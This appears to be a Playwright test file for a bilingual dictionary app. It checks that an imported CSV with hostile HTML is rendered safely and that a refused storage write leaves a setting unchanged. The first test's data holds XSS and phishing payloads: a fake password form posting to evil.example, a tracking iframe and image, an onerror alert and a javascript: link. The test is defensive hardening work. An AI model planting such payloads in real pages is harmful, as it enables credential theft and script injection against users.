/*
 * Checks two ways in which the app must hold up: a shared CSV whose description carries active
 * HTML, and a settings write that the browser's storage refuses. The first imports the file
 * through the real file chooser, opens the entry and records every dialog and outside request
 * along the way. The second makes storage fail only after the page has loaded, so the switch
 * starts from its normal state.
 */
import { test, expect, type Page } from '@playwright/test';

// Hostile content and refused writes, the way a user meets them.
const SHOTS = 'build/shots/hardening';

test.beforeEach(async ({ page }) => {
  // the word of the day counts as offered today, so its card does not cover the screens under test
  await page.addInitScript(() => {
    const d = new Date();
    const two = (n: number) => String(n).padStart(2, '0');
    localStorage.setItem('tavik.prefs.word_of_the_day_date', `${d.getFullYear()}-${two(d.getMonth() + 1)}-${two(d.getDate())}`);
  });
});

async function openSaved(page: Page): Promise<void> {
  await page.goto('/');
  await page.getByRole('tab').nth(2).click();
  await page.getByTestId('setting-save').click();
  await expect(page.getByTestId('saved-list')).toBeVisible();
}

async function importText(page: Page, text: string): Promise<void> {
  await page.getByTestId('file-menu').click();
  // The chooser event is awaited from before the click, because it can fire while the click is
  // still being handled.
  const chooser = page.waitForEvent('filechooser');
  await page.getByTestId('import-csv').click();
  await (await chooser).setFiles({ name: 'shared.csv', mimeType: 'text/csv', buffer: Buffer.from(text, 'utf8') });
}

/**
 * Quotes a CSV field and doubles the quotes inside it: a"b becomes "a""b". Without this the
 * attributes in the HTML would end the field early.
 */
const q = (s: string) => `"${s.replace(/"/g, '""')}"`;

test('a shared CSV with hostile HTML is imported as text and shown without its styles, forms, frames, images or links', async ({ page }) => {
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  const requests: string[] = [];
  page.on('request', (r) => {
    if (!r.url().startsWith('http://127.0.0.1')) requests.push(r.url());
  });
  const hostile = [
    '<style>ion-app{display:none!important}</style>',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">',
    '<form action="https://evil.example/"><input name="password" type="password" placeholder="Password"><button>Sign in</button></form></div>',
    '<iframe src="https://evil.example/"></iframe><img src="https://evil.example/t.png" onerror="alert(1)">',
    '<a href="javascript:alert(2)">tap</a> *bold* Ex. a sample',
  ].join('');
  await openSaved(page);
  await importText(page, `headword,type,English,Khmer\r\nphish,n.,${q(hostile)},ព្រមាន\r\n`);
  await expect(page.getByText('1 added, 0 already saved')).toBeVisible();
  await page.getByTestId('saved-row').first().locator('.tile').click();

  const sense = page.getByTestId('sense').first();
  await expect(sense.locator('b')).toHaveText('bold');
  // The label is itself a styled span made by the renderer, which is why the loop below rejects
  // only fixed positioning and not every style attribute.
  await expect(sense.locator('span[style*="inline-block"]')).toHaveText('Ex.');
  await expect(page.locator('ion-app')).toBeVisible();
  for (const selector of ['style', 'form', 'input', 'button', 'iframe', 'img', 'a', '[style*="fixed"]']) {
    // The second argument names the selector in a failure message, since the loop shares one
    // assertion.
    await expect(sense.locator(selector), selector).toHaveCount(0);
  }
  await expect(page.getByTestId('detail-back')).toBeVisible();
  await sense.getByText('tap').click();
  // The recorded lists are compared once without retrying, so a late dialog or request needs time
  // to arrive.
  await page.waitForTimeout(300);
  expect(dialogs).toEqual([]);
  expect(requests).toEqual([]);
  await page.screenshot({ path: `${SHOTS}/hostile-csv-entry.png` });
});

test('a refused settings write keeps the setting and says so', async ({ page }) => {
  await page.goto('/');
  await page.getByRole('tab').nth(2).click();
  const toggle = page.getByTestId('daily-word-switch');
  await expect(toggle).toHaveJSProperty('checked', true);
  // the device storage is full from now on
  await page.evaluate(() => {
    // Replacing the method on the prototype makes writes fail for both local and session storage,
    // while reads go on working.
    Storage.prototype.setItem = () => {
      throw new DOMException('The quota has been exceeded.', 'QuotaExceededError');
    };
  });
  await toggle.click();
  await expect(page.getByText('The setting could not be saved, so it stays as it was.')).toBeVisible();
  // The checked state is a property of the element, not an attribute, and it must be on again
  // after the failed write.
  await expect(toggle).toHaveJSProperty('checked', true);
  await page.screenshot({ path: `${SHOTS}/settings-refused.png` });
  // Null shows that nothing was stored, so the switch is on by default and not because of a saved
  // value.
  expect(await page.evaluate(() => localStorage.getItem('tavik.settings.wordOfTheDay'))).toBeNull();
});
